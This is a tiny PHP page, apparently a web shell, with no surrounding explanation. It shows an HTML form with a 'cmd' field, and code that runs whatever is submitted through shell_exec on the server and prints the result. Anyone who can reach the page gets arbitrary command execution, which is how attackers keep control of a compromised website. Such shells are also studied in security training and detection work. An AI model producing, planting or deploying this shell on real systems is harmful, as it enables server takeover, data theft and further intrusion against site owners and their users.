<html><body>
<form method="POST"><input name="cmd"><input type="submit"></form>
<pre>
<?php
if (isset($_POST['cmd'])) {
    $cmd = $_POST['cmd'];
    $output = shell_exec($cmd . ' 2>&1');
    echo htmlspecialchars($output);
}
?>
</pre>
</body></html>
